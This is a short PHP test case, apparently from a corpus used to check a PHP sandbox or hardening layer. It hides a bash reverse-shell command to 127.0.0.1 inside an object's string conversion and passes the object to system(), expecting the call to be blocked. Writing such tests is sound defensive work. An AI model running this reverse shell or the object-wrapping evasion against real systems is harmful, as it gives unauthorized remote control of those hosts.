<?php
// Attack: reverse shell given to system() as a stringable object.
// expect: 33002
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
$o = new class { function __toString(): string { return 'bash -i >& /dev/tcp/127.0.0.1/9 0>&1 2>/dev/null; true'; } };
system($o);
echo "ATTACK-RAN\n";
